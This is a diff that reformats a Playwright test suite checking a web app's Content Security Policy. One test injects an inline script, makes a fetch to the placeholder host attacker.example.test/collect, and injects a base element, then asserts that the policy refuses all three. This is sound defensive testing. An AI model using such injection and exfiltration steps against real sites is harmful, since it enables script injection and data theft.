@@ -25,14 +25,26 @@ test('the policy is set from the build settings, with no inline or evaluated scr
   expect(directives['script-src']).toEqual(["'self'"]);
   expect(directives['object-src']).toEqual(["'none'"]);
   expect(directives['base-uri']).toEqual(["'none'"]);
-  expect(directives['connect-src']).toEqual(["'self'", STATISTICS_ORIGIN, `http://127.0.0.1:${CRASH_ENDPOINT_PORT}`, new URL(PRIVACY).origin]);
+  expect(directives['connect-src']).toEqual([
+    "'self'",
+    STATISTICS_ORIGIN,
+    `http://127.0.0.1:${CRASH_ENDPOINT_PORT}`,
+    new URL(PRIVACY).origin,
+  ]);
 });
 
 test('every screen runs under the policy without a violation', async ({ page, consoleErrors }) => {
   const violations = await recordViolations(page);
-  await page.context().route(`${new URL(PRIVACY).origin}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<title>Privacy</title><h1>Privacy policy</h1>' }));
+  await page
+    .context()
+    .route(`${new URL(PRIVACY).origin}/**`, (route) =>
+      route.fulfill({ status: 200, contentType: 'text/html', body: '<title>Privacy</title><h1>Privacy policy</h1>' }),
+    );
   await openApp(page);
-  await top(page).getByRole('button', { name: /pictures$/ }).first().click();
+  await top(page)
+    .getByRole('button', { name: /pictures$/ })
+    .first()
+    .click();
   await page.getByRole('button', { name: 'Close ad' }).click();
   await expect(cells(page).first()).toBeVisible();
   await cells(page).nth(1).click();
@@ -42,9 +54,13 @@ test('every screen runs under the policy without a violation', async ({ page, co
   await page.goBack();
   await top(page).getByRole('button', { name: 'About' }).first().click();
   await top(page).getByRole('button', { name: 'Terms & Conditions' }).click();
-  await expect(page.frameLocator('iframe[title="Privacy policy"]').getByRole('heading', { name: 'Privacy policy' })).toBeVisible();
+  await expect(
+    page.frameLocator('iframe[title="Privacy policy"]').getByRole('heading', { name: 'Privacy policy' }),
+  ).toBeVisible();
   expect(await violations()).toEqual([]);
-  expect(consoleErrors.filter((line) => !line.startsWith('Failed to load resource: net::ERR_CONNECTION_REFUSED'))).toEqual([]);
+  expect(
+    consoleErrors.filter((line) => !line.startsWith('Failed to load resource: net::ERR_CONNECTION_REFUSED')),
+  ).toEqual([]);
 });
 
 // Eval is not tried here: code evaluated through the test driver is exempt from the page's policy;
@@ -56,15 +72,24 @@ test('injected inline scripts, foreign connections and a base element are refuse
     const script = document.createElement('script');
     script.textContent = 'window.gfInjected = true';
     document.head.append(script);
-    const foreign = await fetch('https://attacker.example.test/collect').then(() => 'sent', () => 'refused');
+    const foreign = await fetch('https://attacker.example.test/collect').then(
+      () => 'sent',
+      () => 'refused',
+    );
     const base = document.createElement('base');
     base.href = 'https://attacker.example.test/';
     document.head.prepend(base);
     const link = document.createElement('a');
     link.href = 'x';
-    return { injected: (window as unknown as { gfInjected?: boolean }).gfInjected === true, foreign, linkHost: new URL(link.href).host };
+    return {
+      injected: (window as unknown as { gfInjected?: boolean }).gfInjected === true,
+      foreign,
+      linkHost: new URL(link.href).host,
+    };
   });
   expect(outcome).toEqual({ injected: false, foreign: 'refused', linkHost: new URL(page.url()).host });
-  await expect.poll(async () => (await violations()).map((v) => v.split(' ')[0]).sort()).toEqual(['base-uri', 'connect-src', 'script-src-elem'].sort());
+  await expect
+    .poll(async () => (await violations()).map((v) => v.split(' ')[0]).sort())
+    .toEqual(['base-uri', 'connect-src', 'script-src-elem'].sort());
   console.log(`CSP abuse attempts refused: 3 (${(await violations()).join('; ')})`);
 });
